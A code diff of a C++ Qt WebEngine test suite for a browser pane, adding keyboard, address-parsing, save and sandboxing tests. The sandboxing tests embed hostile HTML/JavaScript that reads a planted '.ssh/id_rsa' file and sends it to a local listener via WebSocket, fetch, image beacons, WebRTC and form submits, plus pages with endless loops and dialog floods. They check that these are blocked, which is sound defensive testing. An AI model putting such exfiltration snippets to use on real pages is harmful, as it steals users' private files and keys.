@@ -14,13 +14,16 @@
 #include <QApplication>
 #include <QClipboard>
 #include <QComboBox>
+#include <QDeadlineTimer>
 #include <QFile>
 #include <QKeyEvent>
 #include <QLineEdit>
+#include <QMouseEvent>
 #include <QPushButton>
 #include <QSignalSpy>
 #include <QTemporaryDir>
 #include <QTest>
+#include <QTimer>
 #include <QVBoxLayout>
 #include <QWebEnginePage>
 #include <QWebEngineUrlRequestInfo>
@@ -403,6 +406,68 @@ TEST_F(PaneTest, EnterInTheAddressBoxNavigatesAndIsSwallowed) {
     EXPECT_EQ(pane_->LocationURL(), fileUrl(target));
 }
 
+TEST_F(PaneTest, TypingAnAddressAndEnterInTheAddressBoxNavigates) {
+    // As a user types: the keys go to the combo box, which has the focus and hands them on to
+    // its line edit itself. The listener is attached, as in the program.
+    ASSERT_NE(pane_->keyboardListener(), nullptr);
+    const QString target = writeFile(QStringLiteral("entered.html"), "<p>entered</p>");
+    QComboBox* box = pane_->AddressBox();
+    QSignalSpy returnPressed(box->lineEdit(), &QLineEdit::returnPressed);
+    pane_->Navigate(QStringLiteral("about:blank"));
+    ASSERT_TRUE(waitNewDocument(QStringLiteral("about:blank")));
+    box->setFocus(Qt::OtherFocusReason);
+    box->lineEdit()->clear();
+    QTest::keyClicks(box, target);
+    ASSERT_EQ(box->currentText(), target);
+    QTest::keyClick(box, Qt::Key_Return);
+    ASSERT_TRUE(waitNewDocument(fileUrl(target)));
+    EXPECT_EQ(pane_->LocationURL(), fileUrl(target));
+    EXPECT_EQ(returnPressed.count(), 0) << "Enter never reaches the address box";
+    EXPECT_EQ(count(QStringLiteral("NewDocumentStart"), fileUrl(target)), 1) << "one navigation";
+}
+
+TEST_F(PaneTest, KeysWithoutAKeyCodeReachTheirWidgets) {
+    // With the pane's keyboard listener attached, letters the key table has no code for
+    // (accented, Cyrillic, Arabic, sharp s, the euro sign) are typed as any other.
+    ASSERT_NE(pane_->keyboardListener(), nullptr);
+    const QString text = QStringLiteral("ab\u00e9\u0439cd\u00df\u20ac\u0639");
+    // Keys as the windowing system reports them: the upper-case character's code, and the text.
+    auto type = [](QWidget* target, const QString& characters) {
+        for (const QChar c : characters)
+            QTest::sendKeyEvent(QTest::Click, target, Qt::Key(c.toUpper().unicode()), QString(c),
+                                Qt::NoModifier);
+    };
+    QComboBox* box = pane_->AddressBox();
+    box->setFocus(Qt::OtherFocusReason);
+    box->lineEdit()->clear();
+    type(box, text);
+    EXPECT_EQ(box->currentText(), text) << "in the address box";
+
+    QWidget other;
+    auto* edit = new QLineEdit(&other);
+    ASSERT_TRUE(showActive(&other));
+    edit->setFocus(Qt::OtherFocusReason);
+    type(edit, text);
+    EXPECT_EQ(edit->text(), text) << "in another window";
+
+    // A dead key has neither a code nor text; it reaches its widget all the same.
+    int deadKeys = 0;
+    struct Counter : QObject {
+        int* n;
+        explicit Counter(int* count) : n(count) {}
+        bool eventFilter(QObject*, QEvent* e) override {
+            if (e->type() == QEvent::KeyPress &&
+                static_cast<QKeyEvent*>(e)->key() == Qt::Key_Dead_Acute)
+                ++*n;
+            return false;
+        }
+    } counter(&deadKeys);
+    edit->installEventFilter(&counter);
+    QTest::sendKeyEvent(QTest::Press, edit, Qt::Key_Dead_Acute, QString(), Qt::NoModifier);
+    EXPECT_EQ(deadKeys, 1);
+    edit->removeEventFilter(&counter);
+}
+
 TEST_F(PaneTest, TheBrowserWindowTakesTheFocus) {
     QWidget* inner = pane_->Webbrowser()->focusProxy();
     ASSERT_NE(inner, nullptr);
@@ -474,64 +539,187 @@ TEST_F(PaneTest, AFileTheEngineCannotShowGetsAPageSayingSo) {
     EXPECT_TRUE(text.contains(QStringLiteral("application/msword"))) << text.toStdString();
 }
 
-TEST_F(PaneTest, LocalDocumentsCannotReadOtherFiles) {
-    const QString secret = writeFile(QStringLiteral("secret.txt"), "secret");
-    QTemporaryDir docDir;
-    const QString page = docDir.filePath(QStringLiteral("reader.html"));
-    QFile f(page);
-    f.open(QIODevice::WriteOnly);
-    f.write("<html><head><title>waiting</title></head><body><script>"
-            "fetch('" +
-            QUrl::fromLocalFile(secret).toEncoded() +
-            "')"
-            ".then(function(r){ return r.text(); })"
-            ".then(function(t){ document.title = 'read ' + t; },"
-            " function(){ document.title = 'blocked'; });"
-            "</script></body></html>");
-    f.close();
-    pane_->Navigate(page);
+TEST_F(PaneTest, LocalDocumentsSendNothingAnywhere) {
+    vdtest::LocalHttpServer server;
+    vdtest::LocalUdpListener stun;        // must hear nothing
+    vdtest::LocalUdpListener controlStun; // the web page of the positive control
+    ASSERT_TRUE(server.isListening());
+    ASSERT_TRUE(stun.isBound());
+    ASSERT_TRUE(controlStun.isBound());
+    const QByteArray secret = "SECRET-KEY-7f3a9c";
+    ASSERT_TRUE(QDir(dir_.path()).mkpath(QStringLiteral(".ssh")));
+    writeFile(QStringLiteral(".ssh/id_rsa"), secret);
+    QTemporaryDir elsewhere;
+    const QString outside = elsewhere.filePath(QStringLiteral("hostname"));
+    {
+        QFile f(outside);
+        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+        f.write("outside text");
+    }
+    auto fill = [&](QByteArray page) {
+        return page.replace("HTTP", server.url(QString()).toUtf8())
+            .replace("WS", "ws://127.0.0.1:" + QByteArray::number(server.port()))
+            .replace("UDP", QByteArray::number(stun.port()))
+            .replace("OUTSIDE", QUrl::fromLocalFile(outside).toEncoded());
+    };
+
+    // Every way out, each with its own "/leak..." address; the last one also tries while the
+    // user leaves it for a web page.
+    struct Case {
+        const char* name;
+        QByteArray page;
+    };
+    const Case cases[] = {
+        {"web socket", "<script>var s=new WebSocket('WS/leak-websocket');"
+                       "s.onopen=function(){s.send('x');};</script>"},
+        {"WebRTC",
+         "<script>var pc=new RTCPeerConnection({iceServers:[{urls:'stun:127.0.0.1:UDP'}]});"
+         "pc.createDataChannel('x');"
+         "pc.createOffer().then(function(o){return pc.setLocalDescription(o);});</script>"},
+        {"frame read and sent",
+         "<iframe src='.ssh/id_rsa' onload=\"var t=this.contentDocument.body.innerText;"
+         "new WebSocket('WS/leak-frame-'+encodeURIComponent(t));"
+         "fetch('HTTP/leak-frame-fetch-'+encodeURIComponent(t));"
+         "new Image().src='HTTP/leak-frame-image-'+encodeURIComponent(t);\"></iframe>"},
+        {"fetch and XHR", "<script>fetch('HTTP/leak-fetch');var x=new XMLHttpRequest();"
+                          "x.open('GET','HTTP/leak-xhr');x.send();</script>"},
+        {"form sent by itself",
+         "<form method='post' action='HTTP/leak-form'><input name='k' value='v'></form>"
+         "<script>document.forms[0].submit();</script>"},
+        {"picture beacon", "<img src='HTTP/leak-image'>"},
+        {"style sheet", "<link rel='stylesheet' href='HTTP/leak-stylesheet'>"
+                        "<div style=\"background:url('HTTP/leak-css')\">styled</div>"},
+        {"frame from the network", "<iframe src='HTTP/leak-subframe'></iframe>"},
+        {"refresh to the network", "<meta http-equiv='refresh' content='0;url=HTTP/leak-refresh'>"},
+        {"refresh to another folder", "<meta http-equiv='refresh' content='0;url=OUTSIDE'>"},
+        {"scripts when left", "<body onbeforeunload=\"new WebSocket('WS/leak-beforeunload')\""
+                              " onpagehide=\"navigator.sendBeacon('HTTP/leak-pagehide');"
+                              "new WebSocket('WS/leak-pagehide')\">"
+                              "<script>document.title='scripts ran';</script>leaving</body>"},
+    };
+    int n = 0;
+    for (const Case& c : cases) {
+        const QString path =
+            writeFile(QStringLiteral("hostile%1.html").arg(++n),
+                      "<html><head><title>quiet</title></head><body><p>" + QByteArray(c.name) +
+                          "</p>" + fill(c.page) + "</body></html>");
+        pane_->Navigate(path);
+        // Not fatal: a document that goes elsewhere by itself never completes.
+        EXPECT_TRUE(waitNewDocument(fileUrl(path), 10000)) << c.name;
+    }
+    EXPECT_EQ(pane_->LocationTitle(), QStringLiteral("quiet")) << "a local document's script ran";
+
+    // The positive control: the user types the listener's address; that web page reaches it by
+    // HTTP, a web socket and WebRTC.
+    server.serve(QStringLiteral("/control"),
+                 fill("<html><body><p>control</p><script>new WebSocket('WS/control-websocket');"
+                      "var pc=new RTCPeerConnection({iceServers:[{urls:'stun:127.0.0.1:" +
+                      QByteArray::number(controlStun.port()) +
+                      "'}]});pc.createDataChannel('x');pc.createOffer().then(function(o){"
+                      "return pc.setLocalDescription(o);});</script></body></html>"));
+    pane_->AddressBox()->setEditText(server.url(QStringLiteral("/control")));
+    pane_->GoButton()->click();
     ASSERT_TRUE(vd::waitUntil(
         [&] {
-            return pane_->LocationTitle() == QLatin1String("blocked") ||
-                   pane_->LocationTitle().startsWith(QLatin1String("read "));
+            return server.wasAsked(QStringLiteral("/control")) &&
+                   server.wasAsked(QStringLiteral("/control-websocket")) &&
+                   controlStun.datagrams() > 0;
         },
-        kLoadTimeoutMs));
-    EXPECT_EQ(pane_->LocationTitle(), QStringLiteral("blocked"));
+        kLoadTimeoutMs))
+        << "the listeners hear a web page: " << server.requests().join(u' ').toStdString();
+
+    // A short quiet time for anything still under way.
+    auto leaked = [&] {
+        QStringList leaks;
+        for (const QString& request : server.requests())
+            if (request.startsWith(QLatin1String("/leak")))
+                leaks << request;
+        return leaks;
+    };
+    vd::waitUntil([&] { return !leaked().isEmpty() || stun.datagrams() > 0; }, 500);
+    EXPECT_TRUE(leaked().isEmpty()) << leaked().join(u' ').toStdString();
+    EXPECT_FALSE(server.received().contains(secret));
+    EXPECT_EQ(stun.datagrams(), 0) << "WebRTC reached the STUN listener";
+    EXPECT_EQ(count(QStringLiteral("BeforeNavigate2"), fileUrl(outside)), 0)
+        << "the refresh went to another folder";
 }
 
-TEST(LocalFilePolicy, KeepsLocalDocumentsToTheirFolder) {
+TEST(LocalFilePolicy, KeepsLocalDocumentsToTheirFolderAndOffTheNetwork) {
     const QUrl doc = QUrl::fromLocalFile(QStringLiteral("/home/u/docs/page.html"));
+    const QUrl internal(QStringLiteral("varedida-doc:/source/1"));
+    const QUrl web(QStringLiteral("https://example.org/"));
+    auto file = [](const char* path) { return QUrl::fromLocalFile(QLatin1String(path)); };
+    auto url = [](const char* text) { return QUrl(QLatin1String(text)); };
     struct Case {
         const char* name;
         QUrl document;
         QUrl request;
         int type;
+        int navigation;
         bool allowed;
     };
     using R = QWebEngineUrlRequestInfo;
+    const int other = R::NavigationTypeOther;
     const Case cases[] = {
-        {"own frame", doc, QUrl::fromLocalFile(QStringLiteral("/home/u/docs/a.html")),
-         R::ResourceTypeSubFrame, true},
-        {"picture below", doc, QUrl::fromLocalFile(QStringLiteral("/home/u/docs/img/p.png")),
-         R::ResourceTypeImage, true},
-        {"file elsewhere", doc, QUrl::fromLocalFile(QStringLiteral("/etc/passwd")),
-         R::ResourceTypeImage, false},
-        {"sibling folder with the same prefix", doc,
-         QUrl::fromLocalFile(QStringLiteral("/home/u/docs2/a.html")), R::ResourceTypeSubFrame,
+        // Files of a local document.
+        {"own frame", doc, file("/home/u/docs/a.html"), R::ResourceTypeSubFrame, other, true},
+        {"picture below", doc, file("/home/u/docs/img/p.png"), R::ResourceTypeImage, other, true},
+        {"file elsewhere", doc, file("/etc/passwd"), R::ResourceTypeImage, other, false},
+        {"sibling folder with the same prefix", doc, file("/home/u/docs2/a.html"),
+         R::ResourceTypeSubFrame, other, false},
+        {"script fetch of its own folder", doc, file("/home/u/docs/a.html"), R::ResourceTypeXhr,
+         other, false},
+        {"going up", doc, file("/home/u/docs/../x.html"), R::ResourceTypeSubFrame, other, false},
+        {"the pane's own page loads no file", internal, file("/home/u/docs/a.png"),
+         R::ResourceTypeImage, other, false},
+        // The network and other schemes, from a local document.
+        {"web picture", doc, url("https://example.org/x.png"), R::ResourceTypeImage, other, false},
+        {"picture beacon on this machine", doc, url("http://127.0.0.1:8080/x"),
+         R::ResourceTypeImage, other, false},
+        {"web frame", doc, url("http://example.org/"), R::ResourceTypeSubFrame, other, false},
+        {"web style sheet", doc, url("https://example.org/s.css"), R::ResourceTypeStylesheet, other,
          false},
-        {"script fetch of its own folder", doc,
-         QUrl::fromLocalFile(QStringLiteral("/home/u/docs/a.html")), R::ResourceTypeXhr, false},
-        {"going up", doc, QUrl::fromLocalFile(QStringLiteral("/home/u/docs/../x.html")),
-         R::ResourceTypeSubFrame, false},
-        {"a new document", doc, QUrl::fromLocalFile(QStringLiteral("/etc/hosts")),
-         R::ResourceTypeMainFrame, true},
-        {"web resource", doc, QUrl(QStringLiteral("https://example.org/x.png")),
-         R::ResourceTypeImage, true},
-        {"web page", QUrl(QStringLiteral("https://example.org/")),
-         QUrl(QStringLiteral("https://example.org/x.js")), R::ResourceTypeScript, true},
+        {"web font", doc, url("https://example.org/f.woff"), R::ResourceTypeFontResource, other,
+         false},
+        {"fetch", doc, url("http://127.0.0.1:8080/x"), R::ResourceTypeXhr, other, false},
+        {"ping", doc, url("http://127.0.0.1:8080/x"), R::ResourceTypePing, other, false},
+        {"web socket", doc, url("ws://127.0.0.1:8080/x"), R::ResourceTypeSubResource, other, false},
+        {"ftp", doc, url("ftp://example.org/x"), R::ResourceTypeSubResource, other, false},
+        {"from the pane's own page", internal, url("https://example.org/x.png"),
+         R::ResourceTypeImage, other, false},
+        {"data picture", doc, url("data:image/png;base64,AA=="), R::ResourceTypeImage, other, true},
+        {"blank frame", doc, url("about:blank"), R::ResourceTypeSubFrame, other, true},
+        {"the PDF viewer's resources", doc,
+         url("chrome-extension://mhjfbmdgcfjbbpaeojofohoefgiehjai/index.html"),
+         R::ResourceTypeSubFrame, other, true},
+        {"the pane's own page in a local document", doc, internal, R::ResourceTypeSubFrame, other,
+         true},
+        // Navigations of the whole page.
+        {"typed address elsewhere", doc, file("/etc/hosts"), R::ResourceTypeMainFrame,
+         R::NavigationTypeTyped, true},
+        {"link to the web", doc, web, R::ResourceTypeMainFrame, R::NavigationTypeLink, true},
+        {"back to the web", doc, web, R::ResourceTypeMainFrame, R::NavigationTypeBackForward, true},
+        {"refresh to another folder", doc, file("/etc/hostname"), R::ResourceTypeMainFrame,
+         R::NavigationTypeRedirect, false},
+        {"refresh to the web", doc, web, R::ResourceTypeMainFrame, R::NavigationTypeRedirect,
+         false},
+        {"form sent to the web", doc, web, R::ResourceTypeMainFrame, R::NavigationTypeFormSubmitted,
+         false},
+        {"other self-started navigation to the web", doc, web, R::ResourceTypeMainFrame, other,
+         false},
+        {"refresh within its folder", doc, file("/home/u/docs/next/b.html"),
+         R::ResourceTypeMainFrame, R::NavigationTypeRedirect, true},
+        {"the pane's own page goes nowhere by itself", internal, file("/home/u/docs/a.html"),
+         R::ResourceTypeMainFrame, R::NavigationTypeRedirect, false},
+        // Web documents: the engine's rules.
+        {"web page's script", web, url("https://example.org/x.js"), R::ResourceTypeScript, other,
+         true},
+        {"web page's redirect", web, url("https://example.com/"), R::ResourceTypeMainFrame,
+         R::NavigationTypeRedirect, true},
     };
     for (const Case& c : cases)
-        EXPECT_EQ(LocalFilePolicy::allows(c.document, c.request, c.type), c.allowed) << c.name;
+        EXPECT_EQ(LocalFilePolicy::allows(c.document, c.request, c.type, c.navigation), c.allowed)
+            << c.name;
 }
 
 TEST(PaneLayout, PartsFollowTheControlsSize) {
@@ -568,6 +756,65 @@ TEST(PaneLayout, PartsFollowTheControlsSize) {
     EXPECT_EQ(pane.Webbrowser()->geometry(), withStatus);
 }
 
+TEST(PaneAddress, TypedTextIsALocalFileOnlyWhenTheFileExists) {
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    QFile f(dir.filePath(QStringLiteral("notes.txt")));
+    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+    f.close();
+    const QString folder = dir.path();
+    struct Case {
+        const char* name;
+        QString text;
+        QUrl expected;
+    };
+    const Case cases[] = {
+        {"existing file in the folder", QStringLiteral("notes.txt"),
+         QUrl::fromLocalFile(dir.filePath(QStringLiteral("notes.txt")))},
+        {"web address without a scheme", QStringLiteral("www.example.org"),
+         QUrl(QStringLiteral("http://www.example.org"))},
+        {"web address with a path", QStringLiteral("example.org/page"),
+         QUrl(QStringLiteral("http://example.org/page"))},
+        {"absolute path", dir.filePath(QStringLiteral("notes.txt")),
+         QUrl::fromLocalFile(dir.filePath(QStringLiteral("notes.txt")))},
+        {"absolute path of a missing file", QStringLiteral("/no/such/file.html"),
+         QUrl::fromLocalFile(QStringLiteral("/no/such/file.html"))},
+        {"about:blank", QStringLiteral("about:blank"), QUrl(QStringLiteral("about:blank"))},
+        {"file URL", QStringLiteral("file:///etc/hosts"),
+         QUrl(QStringLiteral("file:///etc/hosts"))},
+        {"web address", QStringLiteral(" https://example.org/a?b=c "),
+         QUrl(QStringLiteral("https://example.org/a?b=c"))},
+        {"empty", QStringLiteral("  "), QUrl()},
+    };
+    for (const Case& c : cases)
+        EXPECT_EQ(WebBrowserEx::urlFromText(c.text, folder), c.expected)
+            << c.name << ": " << WebBrowserEx::urlFromText(c.text, folder).toString().toStdString();
+}
+
+TEST_F(PaneTest, SaveReplacesTheTargetOnlyWhenTheCopySucceeds) {
+    const QByteArray content = "<p>document to keep</p>";
+    const QString source = writeFile(QStringLiteral("source.html"), content);
+    const QString target = writeFile(QStringLiteral("target.html"), "the user's old file");
+    pane_->setSaveFileChooser([&](const QString&) { return target; });
+    auto targetContent = [&] {
+        QFile f(target);
+        return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("(missing)");
+    };
+
+    pane_->Navigate(source);
+    ASSERT_TRUE(waitNewDocument(fileUrl(source)));
+    // The shown document's file is gone: the copy has nothing to read.
+    ASSERT_TRUE(QFile::rename(source, source + QStringLiteral(".moved")));
+    pane_->Save();
+    EXPECT_EQ(targetContent(), QByteArray("the user's old file")) << "a failed save keeps it";
+
+    ASSERT_TRUE(QFile::rename(source + QStringLiteral(".moved"), source));
+    pane_->Save();
+    EXPECT_EQ(targetContent(), content) << "a save replaces it";
+    EXPECT_EQ(QDir(dir_.path()).entryList(QDir::Files | QDir::Hidden).size(), 2)
+        << "no temporary file is left: " << QDir(dir_.path()).entryList().join(u' ').toStdString();
+}
+
 TEST_F(PaneTest, SaveCopiesTheShownFileAndNeedsALocation) {
     {
         WebBrowserEx blank;
@@ -596,22 +843,94 @@ TEST_F(PaneTest, SaveCopiesTheShownFileAndNeedsALocation) {
     EXPECT_EQ(saved.readAll(), xml);
 }
 
-TEST_F(PaneTest, APageInAnEndlessLoopDoesNotAnswer) {
-    const QString local = writeFile(QStringLiteral("calm.html"), "<p>calm page</p>");
-    pane_->Navigate(local);
-    ASSERT_TRUE(waitNewDocument(fileUrl(local)));
+TEST_F(PaneTest, AStuckOrNaggingWebPageDoesNotHoldThePane) {
+    const QString calm = writeFile(QStringLiteral("calm.html"), "<p>calm page</p>");
+    pane_->Navigate(calm);
+    ASSERT_TRUE(waitNewDocument(fileUrl(calm)));
     EXPECT_TRUE(pane_->pageAnswers(5000)) << "a page at rest answers";
+
+    // Page dialogs would be application-modal boxes: none may come up. One that does is
+    // recorded and closed, so that the test goes on.
+    QStringList modals;
+    QTimer modalWatch;
+    QObject::connect(&modalWatch, &QTimer::timeout, [&] {
+        if (QWidget* modal = QApplication::activeModalWidget()) {
+            modals << modal->metaObject()->className();
+            modal->close();
+        }
+    });
+    modalWatch.start(20);
 
     vdtest::LocalHttpServer server;
     ASSERT_TRUE(server.isListening());
-    server.serve(QStringLiteral("/loop"),
-                 "<html><body><p>looping</p><script>for(;;){}</script></body></html>");
-    pane_->Navigate(server.url(QStringLiteral("/loop")));
-    ASSERT_TRUE(
-        vd::waitUntil([&] { return server.wasAsked(QStringLiteral("/loop")); }, kLoadTimeoutMs));
-    // Asked again until the loop has started: the first questions may reach the page before it.
-    EXPECT_TRUE(vd::waitUntil([&] { return !pane_->pageAnswers(300); }, kLoadTimeoutMs))
-        << "a page stuck in a loop does not answer";
+    struct Case {
+        const char* name;
+        QByteArray page;
+        bool stuck; // the page's script never ends
+    };
+    const Case cases[] = {
+        {"asks before it is left",
+         "<p>stay</p><script>document.onkeydown=function(){document.title='used';};"
+         "window.onbeforeunload=function(e){e.preventDefault();"
+         "e.returnValue='stay';return 'stay';};</script>",
+         false},
+        {"endless loop", "<p>looping</p><script>for(;;){}</script>", true},
+        {"endless alerts", "<p>alerts</p><script>while(true){alert('x')}</script>", true},
+        {"endless questions",
+         "<p>questions</p><script>while(true){confirm('leave?');prompt('name?')}</script>", true},
+    };
+    int n = 0;
+    for (const Case& c : cases) {
+        const QString path = QStringLiteral("/hostile%1").arg(++n);
+        server.serve(path, "<html><body>" + c.page + "</body></html>");
+        pane_->Navigate(server.url(path));
+        ASSERT_TRUE(vd::waitUntil([&] { return server.wasAsked(path); }, kLoadTimeoutMs)) << c.name;
+        if (c.stuck) {
+            // Asked until the script runs: the first questions may reach the page before it.
+            EXPECT_TRUE(vd::waitUntil([&] { return !pane_->pageAnswers(300); }, kLoadTimeoutMs))
+                << c.name << ": a page stuck in its script does not answer";
+        } else {
+            ASSERT_TRUE(waitNewDocument(server.url(path))) << c.name;
+            // The engine asks before leaving only a page the user has used.
+            QWidget* inner = pane_->Webbrowser()->focusProxy();
+            ASSERT_NE(inner, nullptr);
+            // The page takes keys some time after it loaded: pressed again until one arrives.
+            pane_->setFocus(Qt::OtherFocusReason);
+            const QDeadlineTimer deadline(kLoadTimeoutMs);
+            bool used = false;
+            while (!used && !deadline.hasExpired()) {
+                QTest::keyClick(inner, Qt::Key_Space);
+                used = vd::waitUntil(
+                    [&] { return pane_->LocationTitle() == QLatin1String("used"); }, 200);
+            }
+            ASSERT_TRUE(used) << c.name << ": the key reaches the page";
+        }
+
+        // The user opens another page of the same site, which the engine would give the same
+        // render process: it loads and shows its text.
+        const QString after = QStringLiteral("/after%1").arg(n);
+        server.serve(after,
+                     "<html><body><p>after page " + QByteArray::number(n) + "</p></body></html>");
+        pane_->Navigate(server.url(after));
+        ASSERT_TRUE(waitNewDocument(server.url(after))) << c.name;
+        EXPECT_EQ(pane_->LocationURL(), server.url(after)) << c.name;
+        ASSERT_TRUE(copyPaneText(*pane_, PaneCopy::WholeDocument)) << c.name;
+        EXPECT_EQ(QApplication::clipboard()->text(), QStringLiteral("after page %1").arg(n))
+            << c.name;
+        EXPECT_TRUE(modals.isEmpty()) << c.name << ": " << modals.join(u' ').toStdString();
+        modals.clear();
+    }
+
+    // And a local document after a stuck page.
+    server.serve(QStringLiteral("/last"), "<p>looping</p><script>for(;;){}</script>");
+    pane_->Navigate(server.url(QStringLiteral("/last")));
+    ASSERT_TRUE(vd::waitUntil([&] { return !pane_->pageAnswers(300); }, kLoadTimeoutMs));
+    const QString local = writeFile(QStringLiteral("local.html"), "<p>local page</p>");
+    pane_->Navigate(local);
+    ASSERT_TRUE(waitNewDocument(fileUrl(local)));
+    ASSERT_TRUE(copyPaneText(*pane_, PaneCopy::WholeDocument));
+    EXPECT_EQ(QApplication::clipboard()->text(), QStringLiteral("local page"));
+    EXPECT_TRUE(modals.isEmpty()) << modals.join(u' ').toStdString();
 }
 
 TEST_F(PaneTest, FindTextOpensTheFindBar) {
